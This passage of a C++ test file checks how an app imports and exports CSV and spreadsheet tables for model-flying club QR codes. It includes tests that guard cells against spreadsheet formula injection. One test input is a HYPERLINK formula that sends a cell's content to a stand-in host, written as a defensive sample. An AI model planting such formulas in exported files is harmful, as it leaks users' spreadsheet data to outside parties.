        {u"90,0001", TKoordinatenBefund::AusserhalbBereich},
        {u"-52123", TKoordinatenBefund::AusserhalbBereich},
        {u"99999999999999999999999999999999999999", TKoordinatenBefund::AusserhalbBereich},
        {u"-", TKoordinatenBefund::KeineZahl},
        {u"1.234,5", TKoordinatenBefund::KeineZahl},
        {u"52 31", TKoordinatenBefund::KeineZahl},
        {u"--5", TKoordinatenBefund::KeineZahl},
        {u"5E1", TKoordinatenBefund::KeineZahl},
    };
    for (const auto& [wert, befund] : koordinaten)
        EXPECT_EQ(KoordinateGeprueft(wert, 90.0), befund) << Shown(std::u16string(wert));
}

TEST(TabelleSchadenTest, AHintNeverRefusesItsRowAndSitsBesideTheRowsProblems) {
    // Row 2 lacks its user, which refuses it, and also has a digits-only password and a four-digit
    // post code, two hints; row 3 has only the two hints and is kept.
    const TTabelle tabelle = Gelesen("Server;Benutzer;Passwort;Port;Bezeichnung;Plz\r\n"
                                     "h;;0042;22;P;1067\r\n"
                                     "h;u;0042;22;P;1067\r\n");
    ASSERT_EQ(tabelle.Zeilen.size(), 1u);
    EXPECT_EQ(tabelle.Zeilen[0].Zeile, 3);
    ASSERT_EQ(tabelle.Probleme.size(), 5u);
    // Five problems in column order within each row: row 2's refusal, then its two hints, then row
    // 3's two hints; none quotes 0042.
    const bool hinweise[] = {false, true, true, true, true};
    for (std::size_t i = 0; i < tabelle.Probleme.size(); ++i) {
        EXPECT_EQ(tabelle.Probleme[i].Hinweis, hinweise[i]) << i;
        EXPECT_EQ(tabelle.Probleme[i].Text.find(u"0042"), std::u16string::npos);
    }
    EXPECT_EQ(tabelle.Probleme[0].Spalte, u"Benutzer");
    EXPECT_EQ(tabelle.Probleme[1].Spalte, u"Passwort");
    EXPECT_EQ(tabelle.Probleme[2].Spalte, u"Plz");
}

// ---- A spreadsheet's cells ----

using TGitter = std::vector<std::vector<std::u16string>>;

// The grid as a CSV file that quotes every cell.
std::string AlsCsv(const TGitter& gitter) {
    // Writes every cell in quotes with inner quotes doubled, cells joined by ';' and rows ended by
    // CRLF, as UTF-8 after a mark; an empty row becomes an empty line.
    std::u16string text;
    for (const std::vector<std::u16string>& zeile : gitter) {
        for (std::size_t i = 0; i < zeile.size(); ++i) {
            if (i > 0)
                text += u';';
            std::u16string zelle = zeile[i];
            utf16::ReplaceAll(zelle, u"\"", u"\"\"");
            text += u"\"" + zelle + u"\"";
        }
        text += u"\r\n";
    }
    std::string bytes = "\xEF\xBB\xBF";
    utf16::AppendUtf8(bytes, text);
    return bytes;
}

TEST(TabelleZellenTest, ReadsASheetsCellsByTheRulesOfACsvFile) {
    // The empty first row is skipped before the header, so the header is row 2 and data starts at
    // row 3; the blank row 4 is not counted, leaving four data rows. The empty trailing heading is
    // ignored and Telefon goes to NichtVerwendet.
    const TGitter gitter = {
        {},
        {u"Bezeichnung", u"Modell Typen", u"Motor Typen", u"Kanal", u"Pilotenname", u"Telefon",
         u"Zusatz", u""},
        {u"ASW \"28\"", u"Segler", u"Ohne", u"7", u"Max", u"0351", u"Halle; Tor \"2\"", u""},
        {u"", u"", u""},
        {u"Heli", u"Hubschrauber", u"Elektrisch", u"#NAME?", u"Erika"},
        {u"Rakete", u"Rakete", u"Raketenantrieb", u"1,00E+05", u"Max\nMuster"},
        {u"Easy", u"Segler", u"Elektrisch", u"", u"", u"", u"", u"", u"zu viel"},
    };
    // The encoding passed in is reported back unchanged as Kodierung.
    const TTabelle zellen = LeseTabellenZellen(gitter, TTabellenKodierung::Xlsx, Heute, u',');
    EXPECT_TRUE(zellen.Lesbar);
    EXPECT_EQ(zellen.Kodierung, TTabellenKodierung::Xlsx);
    // Cells never set SepZeile, so no message carries a LibreOffice number.
    EXPECT_FALSE(zellen.SepZeile);
    EXPECT_EQ(zellen.Art, TPayloadArt::paModell);
    EXPECT_EQ(zellen.Datenzeilen, 4);
    EXPECT_EQ(zellen.NichtVerwendet, std::vector<std::u16string>{u"Telefon"});
    ASSERT_EQ(zellen.Zeilen.size(), 1u);
    EXPECT_EQ(zellen.Zeilen[0].Zeile, 3);
    EXPECT_EQ(zellen.Zeilen[0].Modell.ModellBezeichnung, u"ASW \"28\"");
    EXPECT_EQ(zellen.Zeilen[0].Zusatz, u"Halle; Tor \"2\"");
    // Row 6 reports only its line break, though its Kanal also holds a number in scientific
    // notation; row 7 has nine values under eight headings.
    const std::vector<std::u16string> erwartet = {
        u"Zeile 5, Spalte „Kanal“: Die Zelle enthält den Fehlerwert „#NAME?“ der "
        u"Tabellenkalkulation statt eines Eintrags. Bitte die Zelle berichtigen; ein Eintrag, der "
        u"mit „=“, „+“ oder „-“ beginnt, gilt als Formel: die Spalte als Text formatieren und den "
        u"Eintrag erneut eingeben.",
        u"Zeile 6, Spalte „Pilotenname“: Ein Zeilenumbruch im Feld ist nicht erlaubt.",
        u"Zeile 7: Die Zeile hat mehr Werte als die Kopfzeile Spalten.",
    };
    EXPECT_EQ(Texte(zellen), erwartet);

    // The same cells written as CSV read the same.
    const TTabelle csv = Gelesen(AlsCsv(gitter));
    // The same grid written as quoted CSV must give identical messages, payload and ignored
    // columns.
    EXPECT_EQ(Texte(csv), erwartet);
    ASSERT_EQ(csv.Zeilen.size(), 1u);
    EXPECT_EQ(csv.Zeilen[0].Payload, zellen.Zeilen[0].Payload);
    EXPECT_EQ(csv.NichtVerwendet, zellen.NichtVerwendet);
}

TEST(TabelleZellenTest, SkipsASepLineKeptAsRowOneAndHoldsTheLimits) {
    // A lone 'sep=;' cell in row 1 is skipped but still counted, so the empty Bezeichnung is
    // blamed on row 3.
    const TTabelle sep = LeseTabellenZellen({{u"sep=;"}, {u"Bezeichnung", u"Ort"}, {u"", u"Pirna"}},
                                            TTabellenKodierung::Ods, Heute, u',');
    EXPECT_EQ(sep.Kodierung, TTabellenKodierung::Ods);
    EXPECT_FALSE(sep.SepZeile); // a sheet shows the same numbers in Excel and LibreOffice
    EXPECT_EQ(Texte(sep), std::vector<std::u16string>{u"Zeile 3, Spalte „Bezeichnung“: Keine "
                                                      u"Geländebezeichnung gewählt!"});

    // An empty grid is refused like an empty file.
    EXPECT_EQ(Texte(LeseTabellenZellen({}, TTabellenKodierung::Xlsx, Heute, u',')),
              std::vector<std::u16string>{u"Die Datei ist leer."});

    // 65 headings, one over the limit of 64.
    TGitter breit = {std::vector<std::u16string>(65, u"Ort")};
    breit[0][0] = u"Bezeichnung";
    EXPECT_EQ(Texte(LeseTabellenZellen(breit, TTabellenKodierung::Xlsx, Heute, u',')),
              std::vector<std::u16string>{u"Zeile 1: Die Kopfzeile hat mehr als 64 Spalten."});

    TGitter lang = {{u"Bezeichnung"}};
    // Header plus MaxTabellenZeilen rows of Platz fills rows 2 to 10001, all kept; an empty row
    // 10002 and one more Platz at row 10003 pass the limit and refuse the whole grid.
    lang.resize(MaxTabellenZeilen + 1, {u"Platz"});
    const TTabelle meiste = LeseTabellenZellen(lang, TTabellenKodierung::Xlsx, Heute, u',');
    EXPECT_EQ(meiste.Zeilen.size(), static_cast<std::size_t>(MaxTabellenZeilen));
    lang.push_back({});
    lang.push_back({u"Platz"});
    const TTabelle zuViele = LeseTabellenZellen(lang, TTabellenKodierung::Xlsx, Heute, u',');
    EXPECT_FALSE(zuViele.Lesbar);
    EXPECT_EQ(Texte(zuViele),
              std::vector<std::u16string>{u"Zeile 10003: Die Tabelle hat mehr als 10000 "
                                          u"Datenzeilen; bitte auf mehrere Dateien aufteilen."});
}

} // namespace

// ---- Rows written back from codes ----

TEST(TabelleZurueckTest, ARowWrittenFromACodeReadsBackToTheSamePayload) {
    // Every server field set, with a quote in the password, and site coordinates with ',' and '.',
    // so each written form is covered.
    TFtpFelder ftp{u"sftp.verein.example", u"gast", u"Ge\"heim", u"2222", u"/flug", true, true};
    TGelaendeFelder gelaende{u"Am Windberg", u"Feldweg 3", u"01067",
                             u"Dresden",     u"51,05",     u"13.7372"};
    TModellFelder modell;
    modell.ModellTypen = TFlugModellTypen(0x05);
    modell.MotorTypen = TModellMotorTypen(0x03);
    modell.Gewichtsklasse = 3;
    modell.Frequenz = 6;
    modell.Kanal = u"7";
    modell.Pilotenname = u"Jürgen Müller";
    // A model name with a leading blank and quotes, plus a ticked Schulungsnachweis.
    modell.ModellBezeichnung = u" ASW 28 \"Nr. 2\"";
    modell.SchulungsnachweisVorhanden = true;
    // Codes for server with site, server without site, site alone and model; each must survive
    // parse, write and read unchanged.
    const std::u16string codes[] = {
        MakeFtpQrText(ftp, gelaende, Heute, u',').Text,
        MakeFtpQrText(ftp, TGelaendeFelder{}, Heute, u',').Text,
        MakeGelaendeQrText(gelaende, u',').Text,
        MakeModellQrText(modell).Text,
    };
    for (const std::u16string& code : codes) {
        SCOPED_TRACE(std::string(code.begin(), code.end()));
        ASSERT_FALSE(code.empty());
        const TPayloadLesung lesung = ParsePayload(code);
        ASSERT_TRUE(lesung.Payload);
        // TabellenKopf gives the header for the payload's kind and TabellenZeileVon one row; both
        // are joined with CRLF and encoded as UTF-8 without a mark.
        const std::u16string zeilen = TabellenKopf(lesung.Payload->Art) + u"\r\n" +
                                      TabellenZeileVon(*lesung.Payload) + u"\r\n";
        std::string bytes;
        utf16::AppendUtf8(bytes, zeilen);
        const TTabelle tabelle = Gelesen(bytes);
        // front() is streamed only on failure, when Probleme is not empty.
        ASSERT_TRUE(tabelle.Probleme.empty()) << Shown(tabelle.Probleme.front().Text);
        ASSERT_EQ(tabelle.Zeilen.size(), 1u);
        EXPECT_EQ(tabelle.Zeilen.front().Payload, code);
    }
}

// A spreadsheet opening the written table takes a cell beginning with "=", "+", "-", "@", tab or
// CR as a formula: each such text is written behind an apostrophe (and quoted where the import
// might split it), a text beginning with an apostrophe gets one more, and a plain negative
// number stays a number. Read back, every row gives its code again, byte for byte.
TEST(TabelleZurueckTest, NoWrittenCellIsAFormulaAndEachReadsBackAsTyped) {
    // Server texts beginning with '=', a tab, an apostrophe and '@'; the HYPERLINK text also holds
    // quotes that must be doubled.
    TFtpFelder ftp{u"=HYPERLINK(\"http://x.example/?\"&D2)",
                   u"\t=1+1",
                   u"'=geheim",
                   u"22",
                   u"@/flug",
                   false,
                   false};
    // Site texts beginning with '+', '-' and apostrophes, and a negative longitude.
    const TGelaendeFelder westen{u"+49 Platz", u"-Weg 3", u"'01067",
                                 u"'Dresden",  u"51,5",   u"-0,127758"};
    TModellFelder modell;
    modell.ModellTypen = TFlugModellTypen(0x01);
    modell.MotorTypen = TModellMotorTypen(0x01);
    // '-7' is a plain negative number and is written unguarded; '-1+1' is not one and gets the
    // apostrophe.
    modell.Kanal = u"-7";
    modell.Pilotenname = u"'Anna";
    modell.ModellBezeichnung = u"-1+1";
    struct Fall {
        std::u16string Code;
        std::u16string Zeile; // as written
    };
    // Expected rows: guarded texts holding a tab or a quote are also quoted; the coordinates come
    // out with six decimals and the ',' mark and are quoted; unticked boxes read 'nein'; the
    // trailing ';' is the empty Zusatz.
    const Fall faelle[] = {
        {MakeFtpQrText(ftp, westen, Heute, u',').Text,
         u"SFTP;\"'=HYPERLINK(\"\"http://x.example/?\"\"&D2)\";\"'\t=1+1\";''=geheim;22;'@/flug;"
         u"nein;'+49 Platz;'-Weg 3;''01067;''Dresden;\"51,500000\";\"-0,127758\";"},
        {MakeGelaendeQrText(westen, u',').Text,
         u"'+49 Platz;'-Weg 3;''01067;''Dresden;\"51,500000\";\"-0,127758\";"},
        {MakeModellQrText(modell).Text,
         u"'-1+1;Motorflugzeug;Ohne;bis 250g;2.4GHz;-7;''Anna;nein;nein;"},
    };
    for (const Fall& fall : faelle) {
        SCOPED_TRACE(Shown(fall.Code));
        ASSERT_FALSE(fall.Code.empty());
        const TPayloadLesung lesung = ParsePayload(fall.Code);
        ASSERT_TRUE(lesung.Payload);
        const std::u16string zeile = TabellenZeileVon(*lesung.Payload);
        // The written row must match byte for byte before it is read back to the same code.
        EXPECT_EQ(zeile, fall.Zeile);
        std::string bytes;
        utf16::AppendUtf8(bytes, TabellenKopf(lesung.Payload->Art) + u"\r\n" + zeile + u"\r\n");
        const TTabelle tabelle = Gelesen(bytes);
        ASSERT_EQ(tabelle.Zeilen.size(), 1u) << Shown(Texte(tabelle).front());
        EXPECT_EQ(tabelle.Zeilen.front().Payload, fall.Code);
    }
}

// The reader removes exactly one apostrophe, and only before what the writer guards: a
// spreadsheet's "'=…" cell and a hand-typed "'abc" both read as they look in the file less the
// guard, from a CSV file and from a sheet's cells alike.
TEST(TabelleZurueckTest, TheReaderTakesOffOnlyTheGuard) {
    // Only one apostrophe comes off, and only at the very start before '=', '+', '-', '@', a tab
    // or another apostrophe; an apostrophe before other text, alone, after a blank or inside the
    // text stays.
    const std::pair<std::u16string, std::u16string> faelle[] = {
        {u"'=1+1", u"=1+1"}, {u"''=1+1", u"'=1+1"}, {u"'-0,5", u"-0,5"}, {u"'@x", u"@x"},
        {u"'+1", u"+1"},     {u"'\tx", u"\tx"},     {u"''abc", u"'abc"}, {u"'abc", u"'abc"},
        {u"'", u"'"},        {u"''", u"'"},         {u"a'=b", u"a'=b"},  {u" '=b", u" '=b"},
    };
    std::u16string csv = u"Bezeichnung;Ort\r\n";
    std::vector<std::vector<std::u16string>> gitter = {{u"Bezeichnung", u"Ort"}};
    // Each case becomes a quoted Ort cell in the CSV and a plain cell in the grid, so both readers
    // see the same text.
    for (const auto& [zelle, text] : faelle) {
        csv += u"Platz;\"" + zelle + u"\"\r\n";
        gitter.push_back({u"Platz", zelle});
    }
    std::string bytes;
    utf16::AppendUtf8(bytes, csv);
    // Both readers must give the same Ort for every row.
    for (const TTabelle& tabelle :
         {Gelesen(bytes), LeseTabellenZellen(gitter, TTabellenKodierung::Ods, Heute, u',')}) {
        ASSERT_EQ(tabelle.Zeilen.size(), std::size(faelle));
        for (std::size_t i = 0; i < std::size(faelle); ++i)
            EXPECT_EQ(tabelle.Zeilen[i].Gelaende.OrtOrt, faelle[i].second)
                << Shown(faelle[i].first);
    }
}
